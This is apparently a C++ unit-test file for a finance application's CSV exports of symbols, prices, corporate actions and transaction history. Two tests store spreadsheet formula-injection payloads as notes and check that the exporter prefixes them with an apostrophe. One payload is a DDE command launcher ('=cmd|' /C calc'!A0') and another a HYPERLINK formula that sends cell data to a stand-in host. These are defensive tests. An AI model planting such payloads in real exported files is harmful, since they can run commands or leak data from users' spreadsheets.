// The data files of File > Export and the transaction history: symbol
// details, market prices and corporate actions (golden files, read back by the
// import side's line reader and corporate-action handler) and the history of
// format id 35.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <iterator>
#include <map>
#include <set>
#include <utility>
#include <string>
#include <vector>

#include "core/EnumTypes.h"
#include "core/Enumerations.h"
#include "core/HChunkBuffer.h"
#include "core/TextConv.h"
#include "ledgerbase/DBData.h"
#include "ledgerbase/DBQueryResult.h"
#include "ledgerbase/Database.h"
#include "ledgerbase/HEnum.h"
#include "model/accounts/HSymbolCache.h"
#include "model/accounts/HSymbolExports.h"
#include "model/events/CorpEventExportCsv.h"
#include "model/events/CorpEventImportHandler.h"
#include "model/events/CorpEventTable.h"
#include "model/tax/HExportRequest.h"
#include "model/tax/HExporter.h"
#include "model/transactions/HTransDAO.h"
#include "model/transactions/TransHistoryCsv.h"
#include "tests/model/transactions/TransStoreFixture.h"
#include "tests/support/TestEnvironment.h"
#include "tests/support/TestHelpers.h"

namespace {

using qmtest::Exec;

std::string ReadBytes(const std::string& path) { return qmtest::ReadBytes(path, "<missing>"); }

// Parses a written file back with the comma line reader and copies the rows out, since the reader
// and its buffer end with this call. Row 0 is the title line. The reader drops a line of empty
// fields, so row numbers need not match the physical lines; use Lines to count those.
std::vector<HRow> ReadCsv(const std::string& path) {
  HChunkBuffer buffer;
  buffer.Append(ReadBytes(path));
  HLineReader reader(',');
  reader.Parse(buffer);
  return std::vector<HRow>(reader.GetRows().begin(), reader.GetRows().end());
}

// Splits on CR LF alone: a bare line feed stays inside its line, and text after the last CR LF is
// not returned. "a\r\nb" therefore gives one line, which makes the count a check of the line ends
// too.
std::vector<std::string> Lines(const std::string& text) {
  std::vector<std::string> lines;
  size_t start = 0;
  for (size_t end; (end = text.find("\r\n", start)) != std::string::npos; start = end + 2)
    lines.push_back(text.substr(start, end - start));
  return lines;
}

// The symbols of the files: a stock with a description that needs quoting, an
// equity option on it, a currency contract, a future, an index, an undefined
// symbol and the seeded system symbols.
class DataFileExports : public qmtest::TransStoreTest {
 protected:
  // The base fixture goes first. The corporate-action table and the symbol cache are singletons,
  // so they are dropped here to be built again from this test's database rather than from rows an
  // earlier test left behind.
  void SetUp() override {
    qmtest::TransStoreTest::SetUp();
    UseClient();
    CorpEventTable::DestroyInstance();
    HSymbolCache::Destroy();
    m_folder = qmtest::MakeTempFolder(::testing::UnitTest::GetInstance()->current_test_info()->name());
    // Fixes the current time at 2026-07-01 09:30 UTC, so that a result depending on today is the
    // same on each run. TearDown must undo this, as the pin is not tied to the fixture object.
    HDateTime::PinNowUtc(HDateTime(2026, 7, 1, 9, 30, 0).GetValue());
  }
  // Undoes SetUp: 0 lifts the pinned clock, and the singletons go before the base fixture is taken
  // down so that they carry nothing into the next test.
  void TearDown() override {
    HDateTime::PinNowUtc(0);
    CorpEventTable::DestroyInstance();
    HSymbolCache::Destroy();
    qmtest::TransStoreTest::TearDown();
  }

  // Replaces the seeded trades and symbols with the fixed set the golden files were made from. A
  // failed ASSERT in this void helper leaves the helper alone, not the calling test, although the
  // test is still marked as failed.
  static void AddFileSymbols() {
    // Transactions go first, so that none is left naming a symbol the next statement deletes.
    ASSERT_TRUE(Exec("delete from trans_table"));
    // Keeps the system symbols and each name holding a slash, that is, the currency pairs. They
    // have to be present for the tests to show that the exports leave them out.
    ASSERT_TRUE(Exec("delete from sym_table where sym_name NOT IN ('$CASH$', '$INT$', '$MISC$', '!INDEX!', "
                     "'!STOCK!') and sym_name NOT LIKE '%/%'"));
    // Amounts are stored as whole millionths: the rate 853212 is written as 0.853212 and the
    // multiplier 50000000 as 50. Changing a value here changes the golden files as well.
    ASSERT_TRUE(Exec(
        "insert into sym_table (sym_name, sym_research, sym_cusid, sym_type, sym_exp_date, sym_strike, "
        "sym_cont_size, sym_under, sym_cur_price, sym_desc, sym_leap, sym_lot_size, sym_multiplier, sym_verified, "
        "cur_name, sym_cur_conv_rate, sym_source, cur_name2, sym_qm_sym) values "
        "('ACME', 'ACME.N', '004400101', 0, NULL, NULL, NULL, NULL, 12500000, 'ACME, Inc. \"A\"', 0, "
        "NULL, NULL, 1, 'USD', NULL, 'Broker', NULL, NULL), "
        "('ACME 100C', 'ACME 270115C100', NULL, 1, '2027-01-15 12:00:00', 100000000, 100000000, 'ACME', "
        "2750000, 'ACME Jan 2027 100 call', 1, NULL, NULL, 0, 'USD', NULL, 'Manual', NULL, NULL), "
        "('EUR/GBP', 'EURGBP', NULL, 10, NULL, NULL, NULL, NULL, NULL, 'Euro in pounds', 0, "
        "500000000000, 1000000, 1, 'EUR', 853212, 'Manual', 'GBP', NULL), "
        "('ESZ7', 'ES Z7', NULL, 9, NULL, NULL, NULL, NULL, 6050250000, 'E-mini S&P, Dec', 0, 1000000, "
        "50000000, 0, 'USD', NULL, 'Manual', NULL, NULL), "
        "('SPX', 'SPX.X', NULL, 12, NULL, NULL, NULL, NULL, NULL, 'S&P 500 index', 0, NULL, NULL, 1, 'USD', "
        "NULL, 'Manual', NULL, NULL), "
        "('MYSTERY', 'MYSTERY', 'X1', 14, NULL, NULL, NULL, NULL, 1000000, 'Unknown', 0, NULL, NULL, 0, 'USD', "
        "NULL, 'Manual', NULL, NULL)"));
    // The rows above went in by plain SQL, past the cache, so it is dropped and loaded again to
    // know them.
    HSymbolCache::Destroy();
    HSymbolCache::Instance(false)->LoadAll();
  }

  std::string Path(const std::string& name) const { return m_folder + "/" + name; }
  // The transaction history of account 1's listed transactions into the file.
  static HExportRequest HistoryOf(const std::string& path, const std::string& ids) {
    HExportRequest request;
    request.m_AcctId = "1";
    request.m_AcctName = "Main";
    request.m_FilePath = path;
    // Selects by the id list; the two date bounds keep their defaults.
    request.m_ByIdList = true;
    request.m_IdList = ids;
    return request;
  }
  static std::string Golden(const std::string& name) { return ReadBytes(std::string(QM_TAX_GOLDEN) + "/" + name); }

  std::string m_folder;
};

// Compares both files byte for byte, which covers quoting, order and line ends, then parses them
// and checks single fields, so that a failure names the rule that broke and not just a difference.
TEST_F(DataFileExports, SymbolAndPriceFilesMatchGoldenAndReadBack) {
  AddFileSymbols();
  ASSERT_TRUE(ExportSymbolDetailsCsv(Path("symbols.csv")));
  ASSERT_TRUE(ExportMarketPricesCsv(Path("prices.csv")));
  EXPECT_EQ(ReadBytes(Path("symbols.csv")), Golden("symbol_details.csv"));
  EXPECT_EQ(ReadBytes(Path("prices.csv")), Golden("market_prices.csv"));

  // Symbol details: the titles, then 20 fields on every line, as written.
  const std::vector<HRow> symbols = ReadCsv(Path("symbols.csv"));
  ASSERT_FALSE(symbols.empty());
  EXPECT_EQ(symbols[0], BuildSymbolExportColumns(0));
  // Keyed by the symbol name in field 3, so the checks below do not depend on the order of the
  // lines. A symbol written twice would take one entry.
  std::map<std::string, HRow> byName;
  for (size_t i = 1; i < symbols.size(); ++i) {
    ASSERT_EQ(symbols[i].size(), 20u) << i;
    byName[symbols[i][3]] = symbols[i];
  }
  // Six symbols; the Undefined one is a line of empty fields, which the line
  // reader drops; no system symbol appears.
  EXPECT_EQ(byName.size(), 5u);
  // Counts physical lines: the titles and six symbols make 7. The line for MYSTERY is still
  // written, which the parsed rows cannot show.
  EXPECT_EQ(Lines(ReadBytes(Path("symbols.csv"))).size(), 7u);
  for (const char* system : {"$CASH$", "!STOCK!", "!INDEX!", "EUR/USD", "USD/USD", "$INT$"})
    EXPECT_EQ(byName.count(system), 0u) << system;

  const HRow& stock = byName["ACME"];
  // The comma and the quotes come back unchanged, so the writer's quoting and the reader's
  // unquoting agree.
  EXPECT_EQ(stock[4], "ACME, Inc. \"A\"");
  EXPECT_EQ(stock[1], "Stock");
  // Fields 8 to 18 describe options, futures, currency contracts and indexes, such as the
  // underlying in 8 or the expiry in 10. A stock leaves them blank, even the currency, though its
  // row stores USD.
  for (int field = 8; field <= 18; ++field) EXPECT_EQ(stock[field], "") << field;
  EXPECT_EQ(stock[19], "1");
  const HRow& option = byName["ACME 100C"];
  EXPECT_EQ(option[8], "ACME");
  // Field 9 is the description of the underlying, found through sym_under, and not the option's
  // own, which is in field 4.
  EXPECT_EQ(option[9], "ACME, Inc. \"A\"");
  // Stored as 2027-01-15 12:00:00; the time of day is dropped.
  EXPECT_EQ(option[10], "01/15/2027");
  EXPECT_EQ(option[13], "Y");
  const HRow& forex = byName["EUR/GBP"];
  EXPECT_EQ(forex[18], "GBP");
  EXPECT_EQ(forex[17], "0.853212");
  EXPECT_EQ(forex[19], "1");
  const HRow& future = byName["ESZ7"];
  EXPECT_EQ(future[15], "50");
  EXPECT_EQ(future[18], "");
  const HRow& index = byName["SPX"];
  EXPECT_EQ(index[14], "");
  // The currency is written by its full name, not by the stored code USD.
  EXPECT_EQ(index[16], "U.S. Dollar");

  // Market prices: no system symbol, a symbol without a price ends in the
  // comma after its type, a currency contract carries its rate.
  const std::string prices = ReadBytes(Path("prices.csv"));
  for (const std::string& line : Lines(prices)) {
    EXPECT_EQ(line.find("$CASH$"), std::string::npos);
    // Searching backwards from position 0 can match at position 0 alone, so this asks whether the
    // line starts with "USD/" and ignores a match further in.
    EXPECT_NE(line.rfind("USD/", 0), 0u) << line;
  }
  // The CR LF on both sides ties the match to a whole line, so a longer line ending or starting
  // the same way does not pass.
  EXPECT_NE(prices.find("\r\nSPX,SPX.X,Index,\r\n"), std::string::npos);
  const std::vector<HRow> priceRows = ReadCsv(Path("prices.csv"));
  // The titles and six symbols: MYSTERY has a line with content here, unlike in the symbol
  // details.
  ASSERT_EQ(priceRows.size(), 7u);
  EXPECT_EQ(priceRows[0], BuildSymbolExportColumns(1));
  // Without this flag the loop would pass unnoticed if the currency contract were missing from the
  // file.
  bool forexSeen = false;
  for (const HRow& row : priceRows)
    if (row[0] == "EUR/GBP") {
      forexSeen = true;
      EXPECT_EQ(row, (HRow{"EUR/GBP", "EURGBP", "FOREX (Foreign Currency Contract)", "0.853212"}));
    }
  EXPECT_TRUE(forexSeen);
}

// Guards against texts being escaped or decoded on the way out. One description holds real quotes
// and an ampersand, the other the literal characters "&apos;", and both must leave as they went
// in. They are stored through DBData and the database's insert instead of plain SQL.
TEST_F(DataFileExports, SymbolDetailsWriteTextsAsTheyWereStoredWhateverTheJoin) {
  AddFileSymbols();
  // The underlying's description comes through the join of the option to it.
  DBData stock("sym_schema");
  for (const auto& [column, value] : std::vector<std::pair<std::string, std::string>>{
           {"sym_name", "ONEIL"}, {"sym_research", "ONEIL"}, {"sym_type", "0"},
           {"sym_desc", "O'Neil \"Q\" & Co"}, {"sym_cusid", "O'Neil \"Q\""}})
    ASSERT_TRUE(stock.SetField(column, value));
  ASSERT_TRUE(Database::Instance()->insert(stock, "sym_table", false));
  DBData option("sym_schema");
  for (const auto& [column, value] : std::vector<std::pair<std::string, std::string>>{
           {"sym_name", "ONEIL 10C"}, {"sym_research", "ONEIL 10C"}, {"sym_type", "1"},
           {"sym_under", "ONEIL"}, {"sym_desc", "&apos; & &quot;"}, {"sym_exp_date", "01/15/2027"}})
    ASSERT_TRUE(option.SetField(column, value));
  ASSERT_TRUE(Database::Instance()->insert(option, "sym_table", false));
  ASSERT_TRUE(ExportSymbolDetailsCsv(Path("symbols.csv")));
  std::map<std::string, HRow> byName;
  for (const HRow& line : ReadCsv(Path("symbols.csv")))
    if (line.size() > 3) byName[line[3]] = line;
  // Stops here if the option is missing, because looking it up with [] below would add an empty
  // row.
  ASSERT_EQ(byName.count("ONEIL 10C"), 1u);
  EXPECT_EQ(byName["ONEIL"][4], "O'Neil \"Q\" & Co");
  EXPECT_EQ(byName["ONEIL"][6], "O'Neil \"Q\"");
  // Decoding would turn this into an apostrophe, an ampersand and a quote. The same line carries
  // the underlying's text in field 9, where escaping would show instead, so neither can be applied
  // to the line as a whole.
  EXPECT_EQ(byName["ONEIL 10C"][4], "&apos; & &quot;");
  EXPECT_EQ(byName["ONEIL 10C"][9], "O'Neil \"Q\" & Co");
  EXPECT_EQ(byName["ONEIL 10C"][10], "01/15/2027");
}

TEST_F(DataFileExports, SymbolAndPriceExportsReportFailures) {
  AddFileSymbols();
  // A folder that does not exist.
  EXPECT_FALSE(ExportSymbolDetailsCsv(Path("no/such/folder/symbols.csv")));
  EXPECT_FALSE(ExportMarketPricesCsv(Path("no/such/folder/prices.csv")));
  // A selection that fails writes nothing.
  ASSERT_TRUE(Exec("alter table sym_table drop column sym_qm_sym"));
  EXPECT_FALSE(ExportSymbolDetailsCsv(Path("symbols.csv")));
  // That no file exists shows the selection has to succeed before the file is created.
  EXPECT_FALSE(std::filesystem::exists(Path("symbols.csv")));
  ASSERT_TRUE(Exec("alter table sym_table drop column sym_cur_conv_rate"));
  EXPECT_FALSE(ExportMarketPricesCsv(Path("prices.csv")));
  EXPECT_FALSE(std::filesystem::exists(Path("prices.csv")));
}

// The rows of the corporate-action export, as the selection gives them.
DBQueryResult ExportRows() {
  DBQueryResult rows;
  // EXPECT, since ASSERT cannot be used in a function that returns a value. The callers check the
  // number of rows before they index them.
  EXPECT_TRUE(CorpEventTable::Instance()->SelectForExport(rows));
  return rows;
}

// Takes two events the whole way round: table, file, import handler, a fresh database and its
// table again. The export selection before and after must give the same rows.
TEST_F(DataFileExports, CorporateActionFileMatchesGoldenAndImportsAsTheSameEvents) {
  AddFileSymbols();
  ASSERT_TRUE(Exec("insert into sym_table (sym_name, sym_research, sym_type) values ('NEWCO', 'NEWCO', 0)"));
  // AddFileSymbols loaded the cache before NEWCO was inserted, so it is loaded once more for the
  // merger to find its target.
  HSymbolCache::Instance(false)->LoadAll();
  struct Event {
    int type;
    const char* target;
    const char* date;
    const char* newQty;
    const char* oldQty;
    const char* note;
  };
  // The notes carry what is hard to write in CSV: a comma with quotes in the first, a line end in
  // the second.
  const Event events[] = {
      {CorpEventTypeSplit, "ACME", "03/02/2026", "2", "1", "Split, \"two\" for one"},
      {CorpEventTypeMerge, "NEWCO", "06/15/2026", "3", "2", "Merger\ninto NEWCO"},
  };
  int seq = 1;
  for (const Event& e : events) {
    CorpActionRow row;
    row.Set(CorpActionRow::kEventType, std::to_string(e.type));
    row.Set(CorpActionRow::kSymName, "ACME");
    row.Set(CorpActionRow::kSymNameTo, e.target);
    row.Set(CorpActionRow::kEventDate, e.date);
    row.Set(CorpActionRow::kCaRecordDate, e.date);
    row.Set(CorpActionRow::kCaSeqNum, std::to_string(seq++));
    // New shares are the multiple and old shares the divisor: the 2-for-1 split stores 2 and 1,
    // the merger 3 and 2.
    row.Set(CorpActionRow::kEventMultiple, e.newQty);
    row.Set(CorpActionRow::kEventDivisor, e.oldQty);
    row.Set(CorpActionRow::kFracMgmtType, "0");
    row.Set(CorpActionRow::kEventDesc, e.note);
    std::string message;
    ASSERT_TRUE(CorpEventTable::Instance()->Validate(row, message)) << message;
    ASSERT_TRUE(CorpEventTable::Instance()->insert(row));
  }
  const DBQueryResult before = ExportRows();
  ASSERT_EQ(before.size(), 2);

  const std::string path = Path("actions.csv");
  ASSERT_TRUE(ExportCorporateActionsCsv(path));
  EXPECT_EQ(ReadBytes(path), Golden("corporate_actions.csv"));
  // An existing file is refused and left as it was; so is an empty path.
  EXPECT_FALSE(ExportCorporateActionsCsv(path));
  EXPECT_EQ(ReadBytes(path), Golden("corporate_actions.csv"));
  EXPECT_FALSE(ExportCorporateActionsCsv(""));

  // Read back by the import side into a fresh database.
  CorpEventImportHandler handler(new HLineReader(','));
  HChunkBuffer text;
  text.Append(ReadBytes(path));
  // The handler holds the parsed rows from here on, so they outlast the change of database below.
  ASSERT_TRUE(handler.Load(text));
  ASSERT_TRUE(handler.HasRequiredColumns());
  ASSERT_EQ(handler.GetRows().size(), 2u);

  // Both singletons go before the database is replaced. Kept, they could answer from the old rows,
  // and the comparison would prove nothing about the import.
  CorpEventTable::DestroyInstance();
  HSymbolCache::Destroy();
  ASSERT_TRUE(qmtest::FreshDatabase());
  AddFileSymbols();
  ASSERT_TRUE(Exec("insert into sym_table (sym_name, sym_research, sym_type) values ('NEWCO', 'NEWCO', 0)"));
  HSymbolCache::Instance(false)->LoadAll();
  // The file names the event type and the treatment of fractions in words, so these two columns
  // are turned back into numbers through their enumerations; the columns in kColumns are copied as
  // text.
  HEnum* types = HEnum::GetEnum("CorpEventType");
  HEnum* fractions = HEnum::GetEnum("FractMgmtType");
  ASSERT_TRUE(types && fractions);
  static const std::pair<int, const char*> kColumns[] = {
      {CorpActionRow::kEventDate, "event_date"},        {CorpActionRow::kCaSeqNum, "ca_seq_num"},
      {CorpActionRow::kCaNum, "ca_num"},                {CorpActionRow::kEventDivisor, "event_divisor"},
      {CorpActionRow::kSymName, "sym_name"},            {CorpActionRow::kOldBasis, "old_basis"},
      {CorpActionRow::kEventMultiple, "event_multiple"}, {CorpActionRow::kSymNameTo, "sym_name_to"},
      {CorpActionRow::kNewBasis, "new_basis"},          {CorpActionRow::kEventRemPrice, "event_rem_price"},
      {CorpActionRow::kCaRecordDate, "ca_record_date"}, {CorpActionRow::kCaChangeDate, "ca_change_date"},
      {CorpActionRow::kEventDesc, "event_desc"},
  };
  for (const HRow& line : handler.GetRows()) {
    CorpActionRow row;
    // Fields are fetched by column name, so this loop does not rely on the order of the columns in
    // the file.
    for (const auto& [field, column] : kColumns) row.Set(field, handler.GetField(line, column));
    row.Set(CorpActionRow::kEventType, std::to_string(types->GetByFriendlyString(handler.GetField(line, "event_type"))));
    row.Set(CorpActionRow::kFracMgmtType,
            std::to_string(fractions->GetByFriendlyString(handler.GetField(line, "frac_mgmt_type"))));
    std::string message;
    ASSERT_TRUE(CorpEventTable::Instance()->Validate(row, message)) << message;
    ASSERT_TRUE(CorpEventTable::Instance()->insert(row));
  }
  const DBQueryResult after = ExportRows();
  ASSERT_EQ(after.size(), before.size());
  // Rows are compared by position, so the selection must return the events in the same order both
  // times.
  for (int i = 0; i < before.size(); ++i) {
    // A copy, because the note in its last column is changed: "Merger\ninto NEWCO" is expected as
    // "Merger into NEWCO".
    HRow expected = before[i];
    // The line end inside a note comes back as the blank it was written as.
    for (char& c : expected.back())
      if (c == '\n') c = ' ';
    EXPECT_EQ(after[i], expected) << i;
  }
}

// A note of a corporate action that would read as a formula in a
// spreadsheet is written as text, whatever character starts it; the
// program's own numbers stay numbers.
TEST_F(DataFileExports, CorporateActionNotesThatWouldReadAsFormulasAreWrittenAsText) {
  AddFileSymbols();
  HSymbolCache::Instance(false)->LoadAll();
  // One note for each of the four leading characters. None is a plain number: "-2+3" starts like
  // one but is an expression, so it must be marked as text.
  const char* const notes[] = {"=cmd|' /C calc'!A0", "+1+1", "-2+3", "@SUM(A1)"};
  int seq = 1;
  for (const char* note : notes) {
    CorpActionRow row;
    row.Set(CorpActionRow::kEventType, std::to_string(CorpEventTypeSplit));
    row.Set(CorpActionRow::kSymName, "ACME");
    row.Set(CorpActionRow::kSymNameTo, "ACME");
    // Gives each split its own day, 03/01 to 03/04. It has to be built before seq is advanced
    // below, and the fixed "0" suits single digits only.
    const std::string date = "03/0" + std::to_string(seq) + "/2026";
    row.Set(CorpActionRow::kEventDate, date);
    row.Set(CorpActionRow::kCaRecordDate, date);
    row.Set(CorpActionRow::kCaSeqNum, std::to_string(seq++));
    row.Set(CorpActionRow::kEventMultiple, "2");
    row.Set(CorpActionRow::kEventDivisor, "1");
    row.Set(CorpActionRow::kFracMgmtType, "0");
    row.Set(CorpActionRow::kEventDesc, note);
    std::string message;
    ASSERT_TRUE(CorpEventTable::Instance()->Validate(row, message)) << message;
    ASSERT_TRUE(CorpEventTable::Instance()->insert(row));
  }
  const std::string path = Path("formula_actions.csv");
  ASSERT_TRUE(ExportCorporateActionsCsv(path));
  const std::vector<HRow> lines = ReadCsv(path);
  ASSERT_EQ(lines.size(), 5u);
  // A set, so the order in which the events are written does not matter here.
  std::set<std::string> written;
  for (size_t i = 1; i < lines.size(); ++i) {
    written.insert(lines[i].back());
    // The amounts and counts are no text.
    for (const std::string& cell : lines[i])
      if (!cell.empty() && cell[0] == '\'') EXPECT_EQ(cell, lines[i].back());
  }
  std::set<std::string> expected;
  for (const char* note : notes) expected.insert(std::string("'") + note);
  EXPECT_EQ(written, expected);
  // SpreadsheetCellValue is the way back: it takes off the added apostrophe and restores the note
  // as it was typed.
  for (const char* note : notes) EXPECT_EQ(SpreadsheetCellValue(std::string("'") + note), note);
}

TEST_F(DataFileExports, TransactionHistoryReadsBackAndAnEmptyRangeIsItsHeader) {
  // Puts a comma, quotes and a line end into one note, so that the id-list case covers quoting and
  // the change of a line end to a blank.
  ASSERT_TRUE(Exec("update trans_table set trans_note_user = 'sold, \"early\"\nreally' where trans_id = 104"));
  struct Case {
    const char* name;
    // Chooses the selection: true uses ids, false uses from and to. The ranges end at 23:59:59 so
    // that the last day counts in full.
    bool byIds;
    const char* ids;
    HDateTime from;
    HDateTime to;
    int rows;
  } cases[] = {
      {"ids", true, "101,104,110", HDateTime(), HDateTime(), 3},
      {"range", false, "", HDateTime(2009, 2, 1, 0, 0, 0), HDateTime(2009, 2, 28, 23, 59, 59), 3},
      {"empty range", false, "", HDateTime(2011, 1, 1, 0, 0, 0), HDateTime(2011, 12, 31, 23, 59, 59), 0},
  };
  for (const Case& c : cases) {
    HExportRequest request;
    request.m_AcctId = "1";
    request.m_AcctName = "Main";
    request.m_FilePath = Path(std::string(c.name) + ".csv");
    request.m_ByIdList = c.byIds;
    request.m_IdList = c.ids;
    request.m_DateFrom = c.from;
    request.m_DateTo = c.to;
    HExporter exporter;
    ASSERT_EQ(exporter.Export(35, &request), 0) << c.name;
    const std::string bytes = ReadBytes(request.m_FilePath);
    // The header is compared as raw bytes with its CR LF, hence the 2 added to its length. For the
    // empty range it is the whole file.
    ASSERT_EQ(bytes.substr(0, std::string(kTransHistoryHeader).size() + 2), std::string(kTransHistoryHeader) + "\r\n");
    const std::vector<HRow> read = ReadCsv(request.m_FilePath);
    ASSERT_EQ(static_cast<int>(read.size()), c.rows + 1) << c.name;
    EXPECT_EQ(Lines(bytes).size(), read.size()) << c.name;  // every line ends with CR LF
    // The rows to compare with are selected by id, so the date ranges stop at the counts.
    if (!c.byIds) continue;
    DBQueryResult rows;
    ASSERT_TRUE(HTransDAO().GetTransactionsForExport(c.ids, rows));
    for (int i = 0; i < rows.size(); ++i) {
      HRow expected = rows[i];
      // Brings the stored values to the form the file gives back. Line ends become blanks first,
      // so that one at the end of a value is then trimmed away with the other outer blanks.
      for (std::string& value : expected) {
        for (char& ch : value)
          if (ch == '\n') ch = ' ';
        value = Trim(value);
      }
      // Row 0 of the file is the header, so stored row i is file row i + 1.
      EXPECT_EQ(read[i + 1], expected) << i;
    }
  }
}

TEST_F(DataFileExports, TextsThatWouldReadAsFormulasAreWrittenAsTextAndNumbersStayNumbers) {
  // A statement's memo, a security's name and a ticker from outside.
  ASSERT_TRUE(Exec("update trans_table set trans_note_user = '=HYPERLINK(\\\"http://x.example/?\\\"&A1,\\\"x\\\")' "
                   "where trans_id = 101"));
  // The doubled apostrophes are SQL for single ones, so the stored note reads cmd|' /C calc'!A0
  // after the asterisk.
  ASSERT_TRUE(Exec("update trans_table set trans_note_user = '@SUM(1+1)*cmd|'' /C calc''!A0' where trans_id = 104"));
  // Begins with a minus like a formula but is a plain number, so it must be written without an
  // apostrophe.
  ASSERT_TRUE(Exec("update trans_table set trans_note_user = '-5' where trans_id = 110"));
  HExportRequest request = HistoryOf(Path("history.csv"), "101,104,110");
  HExporter exporter;
  ASSERT_EQ(exporter.Export(35, &request), 0);
  const std::vector<HRow> read = ReadCsv(request.m_FilePath);
  ASSERT_EQ(read.size(), 4u);
  std::map<std::string, std::string> notes;
  // The key is the note, field 16; the value is field 13, one of the program's own columns, which
  // the last loop checks for a stray apostrophe.
  for (size_t i = 1; i < read.size(); ++i) notes[read[i][16]] = read[i][13];
  EXPECT_EQ(notes.count("'=HYPERLINK(\"http://x.example/?\"&A1,\"x\")"), 1u) << ::testing::PrintToString(notes);
  EXPECT_EQ(notes.count("'@SUM(1+1)*cmd|' /C calc'!A0"), 1u) << ::testing::PrintToString(notes);
  // A number stays a number, in the note and in the program's own columns.
  EXPECT_EQ(notes.count("-5"), 1u) << ::testing::PrintToString(notes);
  for (size_t i = 1; i < read.size(); ++i) EXPECT_NE(read[i][13].rfind("'", 0), 0u) << read[i][13];

  // A ticker beginning with "+" in the symbol details.
  AddFileSymbols();
  // The cache is not loaded again after this insert, and the export must still list the row.
  ASSERT_TRUE(Exec("insert into sym_table (sym_name, sym_research, sym_type, sym_desc, cur_name, sym_source) values "
                   "('+INJ', '+INJ', 0, '=1+1', 'USD', 'Manual')"));
  ASSERT_TRUE(ExportSymbolDetailsCsv(Path("symbols.csv")));
  bool found = false;
  for (const HRow& line : ReadCsv(Path("symbols.csv"))) {
    // Short rows are skipped before fields 3 and 4 are read. The name is looked for with its
    // apostrophe, so an unmarked ticker leaves found false and fails below.
    if (line.size() <= 4 || line[3] != "'+INJ") continue;
    found = true;
    EXPECT_EQ(line[4], "'=1+1");
  }
  EXPECT_TRUE(found);
  EXPECT_EQ(SpreadsheetCellValue("'+INJ"), "+INJ");
  // The apostrophe comes off only where it guards a formula-like start. In front of "plain" it
  // belongs to the text and stays.
  EXPECT_EQ(SpreadsheetCellValue("'plain"), "'plain");
}

TEST_F(DataFileExports, TheHistoryIsOwnerOnlyWhenNewAndKeepsTheModeItHasWhenWrittenAgain) {
  HExportRequest request = HistoryOf(Path("modes.csv"), "101");
  // Asks the file system again on each call, so each check sees the mode left by the latest export
  // or change.
  auto mode = [&] {
    return std::filesystem::status(request.m_FilePath).permissions() & std::filesystem::perms::all;
  };
  using std::filesystem::perms;
  HExporter exporter;
  // No file exists yet, so this export creates it and sets its mode, 0600.
  ASSERT_EQ(exporter.Export(35, &request), 0);
  EXPECT_EQ(mode(), perms::owner_read | perms::owner_write);
  // Opened to the group by the user: written again, it stays so; made
  // private again, it stays private.
  std::filesystem::permissions(request.m_FilePath, perms::owner_read | perms::owner_write | perms::group_read);
  // Writing over a file of mode 0640 must neither tighten it to the 0600 of a new file nor open it
  // further.
  ASSERT_EQ(exporter.Export(35, &request), 0);
  EXPECT_EQ(mode(), perms::owner_read | perms::owner_write | perms::group_read);
  std::filesystem::permissions(request.m_FilePath, perms::owner_read | perms::owner_write);
  // Back at 0600 after 0640: the export follows the mode the file has now, not the one it had at
  // the previous export.
  ASSERT_EQ(exporter.Export(35, &request), 0);
  EXPECT_EQ(mode(), perms::owner_read | perms::owner_write);
}

}  // namespace
